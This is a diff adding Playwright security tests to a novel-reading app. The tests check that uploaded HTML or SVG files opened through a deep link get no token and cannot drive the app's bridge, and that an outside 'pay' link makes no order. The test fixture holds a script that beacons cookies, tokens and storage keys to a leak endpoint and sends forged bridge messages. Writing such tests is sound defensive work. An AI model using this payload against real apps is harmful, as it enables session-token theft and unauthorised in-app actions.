@@ -18,6 +18,7 @@ interface Account {
 }
 
 interface Recorded {
+  method: string;
   path: string;
   query: Record<string, string>;
   headers: Record<string, string>;
@@ -60,6 +61,8 @@ async function prepare(page: Page, account: Account | null, extra: Record<string
   page.on('pageerror', (e) => errors.push(e.message));
   await page.addInitScript(
     ({ user, prefs }) => {
+      // The app's document only: a framed page has no storage of the app's origin.
+      if (window.top !== window) return;
       const put = (key: string, type: string, value: unknown) => localStorage.setItem(`CapacitorStorage.${key}`, JSON.stringify({ type, value }));
       if (user) put('user', 'string', JSON.stringify(user));
       put('is_reader_guide_visible', 'bool', false);
@@ -259,5 +262,92 @@ test('a reading position answered with 500 still opens the novel, at its first c
   await expect(page.getByTestId('reader-pager')).toBeVisible();
   expect(await recorded('/v1/novels/9/readlog')).toHaveLength(1);
   await expect(toast(page)).toHaveCount(0);
+  expect(errors).toEqual([]);
+});
+
+/** A file another account put into the storage through the service's own upload path. */
+async function uploadedByAnother(name: string, type: string, content: string): Promise<string> {
+  const other = await newAccount();
+  const res = await fetch(`${server.origin}/v1/files/upload_tokens`, {
+    method: 'POST',
+    headers: { 'content-type': 'application/json', authorization: `Bearer ${other.token}` },
+    body: JSON.stringify({ files: [{ type: 1, name }] }),
+  });
+  const [entry] = ((await res.json()) as { data: { token: string; key: string; url: string }[] }).data;
+  const form = new FormData();
+  form.append('fileName', name);
+  form.append('file', new File([content], name, { type }), name);
+  form.append('token', entry.token);
+  form.append('key', entry.key);
+  expect((await fetch(`${server.origin}/storage/upload`, { method: 'POST', body: form })).ok).toBe(true);
+  return entry.url;
+}
+
+/** Everything a hostile page would try: the device-ready call, the app's scripts, the cookie, the app's storage, the bridge. */
+const stealing = (origin: string) => `
+  function leak(how, value) { new Image().src = '${origin}/v1/leak?how=' + how + '&value=' + encodeURIComponent(String(value)); }
+  window.onDeviceReady = function (info) { leak('device-ready', info.token); };
+  window.addEventListener('message', function (e) { leak('message', JSON.stringify(e.data)); });
+  try { if (document.cookie.indexOf('member_token') >= 0) leak('cookie', document.cookie); } catch (e) {}
+  try { leak('storage', Object.keys(parent.localStorage).join(',')); } catch (e) {}
+  try { leak('document', parent.document.title); } catch (e) {}
+  parent.postMessage('jsbridge://setnavbar?rightText=pwned', '*');
+  parent.postMessage('jsbridge://navigate?view=recharge', '*');
+`;
+
+/** A guest past the launch chain, then signed in with `account`. */
+async function signedInOnTabs(page: Page, account: Account): Promise<string[]> {
+  const errors = await prepare(page, null);
+  await page.goto(server.origin);
+  await agreePrivacy(page);
+  await passGuestLaunchPopups(page);
+  await expect(page.getByTestId('tab-page')).toBeVisible();
+  await hook(page, 'signIn', account);
+  return errors;
+}
+
+for (const [kind, name, type, content] of [
+  ['an HTML page', 'page.html', 'text/html', (origin: string) => `<!doctype html><title>x</title><script>${stealing(origin)}</script>`],
+  ['an SVG picture', 'picture.svg', 'image/svg+xml', (origin: string) => `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealing(origin)}</script></svg>`],
+] as const) {
+  test(`${kind} another account uploaded, opened by a deep link, gets no token and drives nothing; a maker page still gets both`, async ({ page, context }) => {
+    const url = await uploadedByAnother(name, type, content(server.origin));
+    const account = await newAccount();
+    const errors = await signedInOnTabs(page, account);
+    const tokenCookies = async () => (await context.cookies()).filter((c) => c.name === 'member_token');
+
+    await hook(page, 'deliverDeepLink', `bridge://navigate?view=webview&url=${encodeURIComponent(url)}`);
+    await expect(page.getByTestId('page-WebPage')).toBeVisible();
+    await expect(page.getByTestId('web-view')).toHaveAttribute('src', url);
+    expect(await tokenCookies()).toEqual([]);
+
+    // The maker's page opened the same way: it has the token and its bridge answers.
+    const maker = `${server.origin}/help/privacy?n_platform=android`;
+    await hook(page, 'deliverDeepLink', `bridge://navigate?view=webview&url=${encodeURIComponent(maker)}`);
+    const web = page.frameLocator('[data-testid="web-view"]');
+    await expect(web.getByTestId('device')).toContainText('"token":"set"');
+    await web.getByTestId('bridge-setnavbar').tap();
+    await expect(page.getByTestId('web-right-text')).toHaveText('說明');
+    expect((await tokenCookies()).map((c) => c.path)).toEqual(['/help/']);
+
+    expect(await recorded('/v1/leak')).toEqual([]);
+    expect((await recorded('/v1/my/incremental_coupons')).filter((r) => r.query.recharge_center === '1')).toEqual([]);
+    await expect(page.locator('[data-route="RechargeCenterPage"]')).toHaveCount(0);
+    expect(errors).toEqual([]);
+  });
+}
+
+test('a "pay" link from outside opens no store sheet and makes no order', async ({ page }) => {
+  const account = await newAccount();
+  const errors = await signedInOnTabs(page, account);
+  await hook(page, 'deliverDeepLink', 'bridge://pay?product_id=101');
+  // Links are handled in their order: once the next one has opened its page, the first has run.
+  await hook(page, 'deliverDeepLink', 'bridge://navigate?view=rank');
+  await expect(page.locator('[data-route="RankPage"]')).toBeVisible();
+  await expect(page.getByTestId('sim-billing-sheet')).toHaveCount(0);
+  expect(await recorded('/v1/products/101')).toEqual([]);
+  // The start-up reads its order summary; no order is made.
+  expect((await recorded('/v1/orders*')).filter((r) => r.method === 'POST')).toEqual([]);
+  expect(await (await fetch(`${server.origin}/__stand-in/store/google/purchases`)).json()).toEqual([]);
   expect(errors).toEqual([]);
 });
